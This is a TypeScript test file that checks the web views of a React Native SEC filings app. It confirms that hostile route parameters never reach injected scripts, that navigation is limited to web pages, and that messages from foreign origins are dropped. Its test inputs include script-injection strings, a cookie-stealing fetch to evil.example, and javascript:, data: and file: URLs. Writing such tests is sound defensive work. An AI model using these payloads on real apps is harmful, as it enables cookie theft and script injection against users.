import { render } from '@testing-library/react-native';
import { renderRouter, screen } from 'expo-router/testing-library';
import fc from 'fast-check';
import { WebView } from 'react-native-webview';

import FilingsWebviewScreen from '@/app/(tabs)/(latest,watchlist)/filingWebview';
import NewsWebviewScreen from '@/app/(tabs)/news/webview';
import WikiWebviewScreen from '@/app/(tabs)/wiki/webview';
import GenericWebviewScreen from '@/app/webview';
import { FilingFormScript, FilingPageScript } from '@/features/filings/webviewScripts';
import { ArticleTextScript, NewsArticleReader } from '@/features/news/NewsArticleReader';
import { WikiEntries } from '@/features/wiki/entries';
import { AppWebView } from '@/platform/webview';
import { acceptMessage, isAllowedAddress, MaxWebViewMessageLength, originOf } from '@/platform/webviewPolicy';

jest.mock('react-native-webview', () => jest.requireActual('../../test/fakes/reactNativeWebview'));

// Whatever a route or a page holds, the web views run only their own fixed scripts, hear only their page's
// origin, and go nowhere but to web pages.
const settings = { seed: 20261230, numRuns: 300 };

const hostile = [
  '"; alert(document.cookie); "',
  "'); fetch('https://evil.example/?'+document.cookie); ('",
  '</script><script>alert(1)</script>',
  '${alert(1)}`',
  '\u2028alert(1)//',
  'FilingForm\nalert(1)',
];
const hostileText = fc.oneof(fc.constantFrom(...hostile), fc.string({ maxLength: 60 }));

const injected = () => screen.UNSAFE_queryByType(WebView)?.props.injectedJavaScript as string | undefined;

describe('no route parameter reaches a script', () => {
  const routes = {
    filingWebview: FilingsWebviewScreen,
    'news/webview': NewsWebviewScreen,
    'wiki/webview': WikiWebviewScreen,
    webview: GenericWebviewScreen,
  };
  const query = (params: Record<string, string>) => new URLSearchParams(params).toString();

  it.each(hostile)('the filing web view runs its fixed script with title, summary and link type %j', (text) => {
    renderRouter(routes, {
      initialUrl: `/filingWebview?${query({ url: 'https://www.sec.gov/Archives/a-index.htm', title: text, description: text, summary: text, linkType: text })}`,
    });
    expect(injected()).toBe(`${FilingPageScript}\ntrue;`);
    expect(screen.UNSAFE_getByType(WebView).props.source).toEqual({ uri: 'https://www.sec.gov/Archives/a-index.htm' });
  });

  it('the filing web view picks one of its two scripts for any link type', () => {
    fc.assert(
      fc.property(hostileText, (linkType) => {
        const ui = renderRouter(routes, { initialUrl: `/filingWebview?${query({ url: 'https://www.sec.gov/a', linkType })}` });
        expect([`${FilingFormScript}\ntrue;`, `${FilingPageScript}\ntrue;`]).toContain(injected());
        ui.unmount();
      }),
      { ...settings, numRuns: 60 },
    );
  });

  // The wiki's web view shows only the wiki's own documents; the other two take any SEC page.
  it.each([
    ['news/webview', (text: string) => `https://www.sec.gov/x?q=${text}`],
    ['wiki/webview', () => WikiEntries[0].url],
    ['webview', (text: string) => `https://www.sec.gov/x?q=${text}`],
  ])('the %s screen scripts nothing, whatever its parameters', (route, address) => {
    for (const text of hostile) {
      const ui = renderRouter(routes, { initialUrl: `/${route}?${query({ url: address(text), title: text, description: text })}` });
      expect(screen.UNSAFE_queryByType(WebView)).not.toBeNull();
      expect(injected()).toBeUndefined();
      ui.unmount();
    }
  });

  it('the article reader runs its fixed script for any page address', () => {
    fc.assert(
      fc.property(hostileText, (text) => {
        const ui = render(<NewsArticleReader url={`https://www.sec.gov/newsroom/${text}`} onText={() => undefined} />);
        const view = ui.UNSAFE_queryByType(WebView);
        // An address the browser would not take as a web page loads nothing at all.
        if (view) expect(view.props.injectedJavaScript).toBe(`${ArticleTextScript}\ntrue;`);
        ui.unmount();
      }),
      { ...settings, numRuns: 100 },
    );
  });

  it.each(['javascript:alert(document.cookie)', 'data:text/html,<script>alert(1)</script>', 'intent://x#Intent;end', 'file:///data/local'])(
    'a route address %j loads nothing',
    (url) => {
      renderRouter(routes, { initialUrl: `/filingWebview?${query({ url, linkType: 'FilingForm' })}` });
      expect(screen.UNSAFE_queryByType(WebView)).toBeNull();
    },
  );
});

describe('navigation', () => {
  it.each([
    ['data:text/html;base64,PHNjcmlwdD4=', false],
    [' JAVASCRIPT:alert(1)', false],
    ['\tjavascript:alert(1)', false],
    ['Intent://scan#Intent;end', false],
    ['FILE:///etc/hosts', false],
    ['vbscript:x', false],
    ['blob:https://www.sec.gov/1', false],
    ['https://www.sec.gov/cgi-bin/browse-edgar', true],
  ])('the device web view refuses a move to %j unless it is a web page', (url, allowed) => {
    const ui = render(<AppWebView url="https://www.sec.gov/x" />);
    const shouldStart = ui.UNSAFE_getByType(WebView).props.onShouldStartLoadWithRequest as (r: { url: string }) => boolean;
    expect(shouldStart({ url })).toBe(allowed);
  });

  it('allows only http, https and the blank page, for any address', () => {
    const scheme = fc.constantFrom('http', 'https', 'javascript', 'intent', 'file', 'data', 'about', 'JaVaScRiPt', ' data', 'http ');
    fc.assert(
      fc.property(scheme, fc.string({ maxLength: 30 }), (s, rest) => {
        const url = `${s}:${rest}`;
        const allowed = /^\s*https?:/i.test(url) || url.trim().toLowerCase() === 'about:blank';
        expect(isAllowedAddress(url)).toBe(allowed);
      }),
      settings,
    );
  });
});

describe('messages', () => {
  it('are texts of the page origin within the bound, or dropped', () => {
    const origins = fc.constantFrom(
      'https://www.sec.gov',
      'https://WWW.SEC.GOV:443',
      'https://evil.example',
      'https://www.sec.gov@evil.example',
      'http://www.sec.gov',
    );
    const data = fc.oneof(
      fc.string({ maxLength: 20 }),
      fc.jsonValue(),
      fc.constant('x'.repeat(MaxWebViewMessageLength + 1)),
      fc.constant(undefined),
    );
    fc.assert(
      fc.property(data, origins, fc.option(origins, { nil: undefined }), (message, pageOrigin, fromOrigin) => {
        const page = `${pageOrigin}/news/1`;
        const from = fromOrigin === undefined ? undefined : `${fromOrigin}/any`;
        const out = acceptMessage(message, from, page);
        if (out === null) return;
        expect(out).toBe(message);
        expect(typeof out === 'string' && out.length <= MaxWebViewMessageLength).toBe(true);
        expect(originOf(from ?? '')).toBe(originOf(page));
      }),
      settings,
    );
  });
});
